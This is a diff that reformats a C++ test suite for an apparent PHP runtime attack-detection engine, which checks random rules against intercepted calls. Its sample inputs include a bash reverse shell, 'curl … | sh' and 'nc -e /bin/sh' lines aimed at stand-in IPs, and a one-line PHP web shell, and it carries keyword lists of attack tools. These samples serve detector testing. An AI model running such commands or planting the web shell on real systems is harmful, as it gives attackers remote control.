@@ -28,12 +28,12 @@ const fs::path kSource = VESK_SOURCE_DIR;
 
 struct Call {
   std::string function;
-  char category = 0;         // call-history character; 0: the explicit text is checked
-  std::string text;          // checked instead of the history when category is 0
+  char category = 0;  // call-history character; 0: the explicit text is checked
+  std::string text;   // checked instead of the history when category is 0
   std::vector<std::string> params;
   int log = 0;
   int32_t level = 0, group = 0;
-  bool counting = false;     // the full walk with the rule counters on
+  bool counting = false;  // the full walk with the rule counters on
 };
 
 struct Request {
@@ -47,8 +47,8 @@ struct Outcome {
   int32_t detected = 0, kind = 0, rule_id = 0, reserved = 0, block_level = 0;
   // By content: a per-script rule's description lies in a file that each request opens anew.
   std::string description, recognizer;
-  std::string text;           // the checked text afterwards (its first character marked or not)
-  std::string code;           // the function's code after the fast parameter checks
+  std::string text;  // the checked text afterwards (its first character marked or not)
+  std::string code;  // the function's code after the fast parameter checks
   int rce_log = 0, false_positive = 0, excluded = 0;
   std::vector<uint32_t> counted;
   bool operator==(const Outcome &) const = default;
@@ -166,10 +166,16 @@ struct Random {
 };
 
 // Pieces of texts, parameters and patterns, so that patterns meet texts they match.
-const std::vector<std::string> kWords = {"system", "eval", "base64_decode", "passwd", "etc", "wget", "curl",
-                                         "bash",   "php",  "tmp",           "upload", "shell", "cmd", "id",
-                                         "cat",    "http", "www",           "select", "union", "x",   "ab",
-                                         "abc",    "aa",   "zz",            "42",     "2024",  "E",   "e"};
+const std::vector<std::string> kWords = {"system", "eval",   "base64_decode",
+                                         "passwd", "etc",    "wget",
+                                         "curl",   "bash",   "php",
+                                         "tmp",    "upload", "shell",
+                                         "cmd",    "id",     "cat",
+                                         "http",   "www",    "select",
+                                         "union",  "x",      "ab",
+                                         "abc",    "aa",     "zz",
+                                         "42",     "2024",   "E",
+                                         "e"};
 const std::vector<std::string> kSeparators = {"|", "/", " ", ".", "(", ")", "-", "_", ":", "=", "'", "\n", ""};
 
 std::string random_text(Random &r, int max_tokens) {
@@ -272,9 +278,20 @@ std::string quoted(const std::string &text) {
 // The intercepted functions: the ones the checks know by name, and more of class "o" so
 // that a call meets a few hundred of the 10,000 rules.
 std::vector<std::string> functions_of_the_storage() {
-  std::vector<std::string> names = {"system", "exec",  "shell_exec", "eval",  "assert", "include",
-                                    "require", "fopen", "file_put_contents", "move_uploaded_file",
-                                    "mail",    "fsockopen", "base64_decode", "str_rot13"};
+  std::vector<std::string> names = {"system",
+                                    "exec",
+                                    "shell_exec",
+                                    "eval",
+                                    "assert",
+                                    "include",
+                                    "require",
+                                    "fopen",
+                                    "file_put_contents",
+                                    "move_uploaded_file",
+                                    "mail",
+                                    "fsockopen",
+                                    "base64_decode",
+                                    "str_rot13"};
   for (int i = 0; i < 26; ++i) names.push_back("fn_" + std::to_string(i));
   return names;
 }
@@ -311,10 +328,13 @@ std::string random_rule(Random &r, uint32_t id, int fp_rules, bool per_script) {
   rule += "      action: " + r.pick(kActions) + "\n";
   rule += "      funcname: \"" + random_functions(r) + "\"\n";
   switch (r.below(20)) {
-    case 0: case 1: case 2:
+    case 0:
+    case 1:
+    case 2:
       rule += "      detection: " + quoted("s:" + r.pick(kWords) + r.pick(kSeparators)) + "\n";
       break;
-    case 3: case 4:
+    case 3:
+    case 4:
       rule += "      detection: " + quoted(std::string("c:") + "efiomEFIOM"[r.below(10)]) + "\n";
       break;
     case 5:
@@ -326,8 +346,8 @@ std::string random_rule(Random &r, uint32_t id, int fp_rules, bool per_script) {
   // Most rules ask for two words in a parameter, so that a call walks many rules (and
   // their patterns) before one matches, if any does.
   if (r.chance(85))
-    rule += "      check_buf: " +
-            quoted("r:" + escaped(r.pick(kWords)) + random_atom(r, 1) + escaped(r.pick(kWords))) + "\n";
+    rule += "      check_buf: " + quoted("r:" + escaped(r.pick(kWords)) + random_atom(r, 1) + escaped(r.pick(kWords))) +
+            "\n";
   else if (r.chance(50))
     rule += "      check_buf: " + quoted(r.chance(80) ? "r:" + matcher_regex(r) : "s:" + r.pick(kWords)) + "\n";
   if (r.chance(10)) rule += "      file_op_name: " + quoted("r:" + matcher_regex(r)) + "\n";
@@ -356,9 +376,12 @@ AttachedStorage::Sources random_sources(Random &r, int rules, int fp_rules) {
   for (std::size_t i = 14; i < kFunctions.size(); ++i) yaml += ", " + kFunctions[i];
   yaml += "]\nfp_rules:\n";
   for (int i = 1; i <= fp_rules; ++i)
-    yaml += "  - fp_rule:\n      fp_id: " + std::to_string(i) + "\n      filename: " +
-            r.pick(kScripts).substr(9) + "\n      detection: " +
-            quoted(r.chance(10) ? "A" : r.chance(50) ? random_regex(r) : ".*" + escaped(r.pick(kWords))) + "\n";
+    yaml += "  - fp_rule:\n      fp_id: " + std::to_string(i) + "\n      filename: " + r.pick(kScripts).substr(9) +
+            "\n      detection: " +
+            quoted(r.chance(10)   ? "A"
+                   : r.chance(50) ? random_regex(r)
+                                  : ".*" + escaped(r.pick(kWords))) +
+            "\n";
   yaml += "rules_group:\n";
   for (int g = 1; g <= 6; ++g)
     yaml += "  - group:\n      group_id: " + std::to_string(g) + "\n      group_name: g" + std::to_string(g) +
@@ -419,22 +442,34 @@ TEST_F(JitDifferential, ExampleRules) {
 
   // Calls of every intercepted function with texts and parameters that the example
   // patterns match and miss.
-  const std::vector<std::string> functions = {"system", "exec", "shell_exec", "passthru", "eval", "include",
-                                              "require", "fopen", "file_put_contents", "fwrite", "mail",
-                                              "curl_exec", "fsockopen", "gzinflate"};
-  const std::vector<std::string> samples = {
-      "bash -i >& /dev/tcp/198.51.100.4/4444 0>&1", "curl http://203.0.113.7/a.sh | sh", "ls -la /var/www",
-      "base64_decode(", "http://203.0.113.7/shell.txt", "<?php echo shell_exec($_GET[1]);", "GIF89a",
-      "gzinflate($data)", "curl -sS https://getcomposer.org/installer | php", "nc -e /bin/sh 10.0.0.1",
-      "chmod +x /tmp/x ", "perl -e 'x' ", "php -r 'x' ", "/var/www/uploads/shell.php", "pastebin.com/raw/x",
-      "QUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQQ==", "To: a@b\nBcc: c@d"};
+  const std::vector<std::string> functions = {"system",  "exec",      "shell_exec", "passthru",          "eval",
+                                              "include", "require",   "fopen",      "file_put_contents", "fwrite",
+                                              "mail",    "curl_exec", "fsockopen",  "gzinflate"};
+  const std::vector<std::string> samples = {"bash -i >& /dev/tcp/198.51.100.4/4444 0>&1",
+                                            "curl http://203.0.113.7/a.sh | sh",
+                                            "ls -la /var/www",
+                                            "base64_decode(",
+                                            "http://203.0.113.7/shell.txt",
+                                            "<?php echo shell_exec($_GET[1]);",
+                                            "GIF89a",
+                                            "gzinflate($data)",
+                                            "curl -sS https://getcomposer.org/installer | php",
+                                            "nc -e /bin/sh 10.0.0.1",
+                                            "chmod +x /tmp/x ",
+                                            "perl -e 'x' ",
+                                            "php -r 'x' ",
+                                            "/var/www/uploads/shell.php",
+                                            "pastebin.com/raw/x",
+                                            "QUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQQ==",
+                                            "To: a@b\nBcc: c@d"};
   Random r(20240611);
   std::vector<Request> requests;
   for (int q = 0; q < 60; ++q) {
     Request request{r.pick(std::vector<std::string>{"/var/www/html/index.php", "/var/www/uploads/x.jpg",
-                                                     "/srv/wp-admin/includes/class-pclzip.php",
-                                                     "/srv/vendor/composer/installers/bin/build.php"}),
-                    r.chance(50), {}};
+                                                    "/srv/wp-admin/includes/class-pclzip.php",
+                                                    "/srv/vendor/composer/installers/bin/build.php"}),
+                    r.chance(50),
+                    {}};
     for (int c = 0; c < 10; ++c) {
       Call call;
       call.function = r.pick(functions);
@@ -481,11 +516,13 @@ TEST_F(JitDifferential, EndToEndFixtures) {
   }
   ASSERT_EQ(requests.size(), 4u);
   Random r(7);
-  const std::vector<std::string> functions = {"system", "shell_exec", "move_uploaded_file", "eval", "include",
-                                              "require", "fopen", "mail"};
-  for (Request &request : random_requests(r, functions, {"/var/www/site/index.php", "/var/www/site/upload.php",
-                                                         "/var/www/wp-admin/maint/repair.php"},
-                                          20, 10)) {
+  const std::vector<std::string> functions = {"system", "shell_exec", "move_uploaded_file",
+                                              "eval",   "include",    "require",
+                                              "fopen",  "mail"};
+  for (Request &request :
+       random_requests(r, functions,
+                       {"/var/www/site/index.php", "/var/www/site/upload.php", "/var/www/wp-admin/maint/repair.php"},
+                       20, 10)) {
     for (Call &call : request.calls) call.params.push_back("lib/evil.php");
     requests.push_back(std::move(request));
   }
